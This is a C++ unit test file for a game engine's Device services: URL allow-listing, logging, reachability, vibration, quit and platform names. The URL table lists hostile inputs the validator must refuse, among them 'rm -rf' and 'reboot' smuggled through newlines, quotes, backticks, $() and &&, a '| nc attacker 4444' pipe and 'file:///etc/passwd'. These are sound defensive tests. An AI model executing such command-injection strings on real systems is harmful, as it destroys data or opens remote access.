/*
 * Checks the services a device offers the game: opening addresses, reachability, vibration,
 * quitting, keeping the screen on and platform names. Nothing here needs a phone, since Device
 * records requests that the tests read back, and hooks report some of them at once. PlatformLog is
 * shared by the whole process, so a test that quiets it or adds a sink undoes that before it ends.
 */
#include "engine/device.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "engine/log.h"

namespace hw {
namespace {

TEST(DeviceUrl, AllowListTable) {
    struct Case {
        // A std::string, not a C string, because one case holds a zero byte that would cut a C
        // string short.
        std::string url;
        bool allowed;
    };
    // Allowed addresses pair one of four schemes, in either letter case, with "//" and a host.
    // Among the refused are other schemes, empty hosts, spaces, control bytes, shell and markup
    // characters, broken percent escapes and non-ASCII hosts. In the zero-byte case the length 22
    // is 20 characters of address, the zero byte and the x.
    const std::vector<Case> cases = {
        {"http://example.com", true},
        {"https://play.google.com/store/apps/details?id=com.highwire.game", true},
        {"HTTPS://Example.com/Privacy%20Policy", true},
        {"market://details?id=com.highwire.game", true},
        {"itms-apps://itunes.apple.com/app/id000000000", true},
        {"file:///etc/passwd", false},
        {"javascript:alert(1)", false},
        {"/usr/bin/xdg-open", false},
        {"example.com", false},
        {"http://x y", false},
        {"http:example.com", false},
        {"https://", false},
        {"https:///etc/passwd", false},
        {"ftp://example.com", false},
        {"intent://scan/#Intent;scheme=zxing;end", false},
        {"", false},
        {"https://example.com/\nrm -rf ~", false},
        {"https://example.com/\t", false},
        {std::string("https://example.com/\0x", 22), false},
        {"https://example.com/`reboot`", false},
        {"https://example.com/\"; rm -rf / \"", false},
        {"https://example.com/<script>", false},
        {"https://example.com/a|b", false},
        {"https://example.com/%zz", false},
        {"https://exämple.com", false},
        {"; rm -rf /", false},
        {"$(reboot)", false},
        {"| nc attacker 4444", false},
        {"http://example.com && reboot", false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.url);
        EXPECT_EQ(Device::IsAllowedUrl(c.url), c.allowed);
    }
}

TEST(DeviceUrl, RefusedAddressIsLoggedAndNotRecorded) {
    std::vector<std::string> warnings;
    // The line arrives as a view, so it is copied into the vector. The sink refers to a local and
    // is removed before that local goes away.
    int sink = PlatformLog::AddSink([&](LogLevel level, std::string_view line) {
        if (level == LogLevel::Warning) warnings.emplace_back(line);
    });
    // Quiet mode does not keep lines from sinks: the warning below is still caught.
    PlatformLog::SetQuiet(true);
    Device device(DevicePlatform::Android, true);
    EXPECT_FALSE(device.OpenURL("file:///etc/passwd"));
    EXPECT_TRUE(device.OpenURL("market://details?id=com.highwire.game"));
    PlatformLog::RemoveSink(sink);
    PlatformLog::SetQuiet(false);
    // Exactly one warning means that the accepted address caused none.
    ASSERT_EQ(warnings.size(), 1u);
    EXPECT_NE(warnings[0].find("file:///etc/passwd"), std::string::npos);
    EXPECT_EQ(device.openedUrls(), std::vector<std::string>{"market://details?id=com.highwire.game"});
}

TEST(DeviceReachability, OverrideWinsOverTheRealCheck) {
    Device device;
    // The real answer depends on the machine, so the test overrides with its opposite and works
    // both online and offline.
    const bool real = device.IsReachable();
    device.SetReachableOverride(!real);
    EXPECT_EQ(device.IsReachable(), !real);
    device.SetReachableOverride(real);
    EXPECT_EQ(device.IsReachable(), real);
    // An empty optional removes the override, which differs from overriding with false.
    device.SetReachableOverride(std::nullopt);
    EXPECT_EQ(device.IsReachable(), real);
}

TEST(DeviceServices, VibrateQuitAndScreen) {
    PlatformLog::SetQuiet(true);
    Device device(DevicePlatform::Ios, true);
    device.Vibrate();
    int hooked = 0;
    // The hook is set after the first call, so two vibrations are counted but only one reaches it.
    // Counting does not need a hook.
    device.vibrateHook = [&] { ++hooked; };
    device.Vibrate();
    EXPECT_EQ(device.vibrations(), 2);
    EXPECT_EQ(hooked, 1);

    bool quit = false;
    device.quitHook = [&] { quit = true; };
    EXPECT_FALSE(device.quitRequested());
    // Quit records the request and calls the hook, and the process carries on.
    device.Quit();
    EXPECT_TRUE(device.quitRequested());
    EXPECT_TRUE(quit);

    device.SetKeepScreenOn(true);
    EXPECT_TRUE(device.keepScreenOn());
    device.SetKeepScreenOn(false);
    EXPECT_FALSE(device.keepScreenOn());
    PlatformLog::SetQuiet(false);
}

TEST(DevicePlatformName, ParsesTheThreeNames) {
    for (DevicePlatform p : {DevicePlatform::Desktop, DevicePlatform::Android, DevicePlatform::Ios}) {
        // The round trip ties both directions together: a changed name must be changed in the
        // parser too.
        EXPECT_EQ(Device::ParsePlatform(Device::PlatformName(p)), p);
    }
    EXPECT_EQ(Device::ParsePlatform("Android"), DevicePlatform::Android);
    // An unknown or empty name yields no platform instead of falling back to a default.
    EXPECT_EQ(Device::ParsePlatform("windows"), std::nullopt);
    EXPECT_EQ(Device::ParsePlatform(""), std::nullopt);
    EXPECT_TRUE(Device(DevicePlatform::Ios).IsPhone());
    EXPECT_FALSE(Device(DevicePlatform::Desktop).IsPhone());
}

}  // namespace
}  // namespace hw
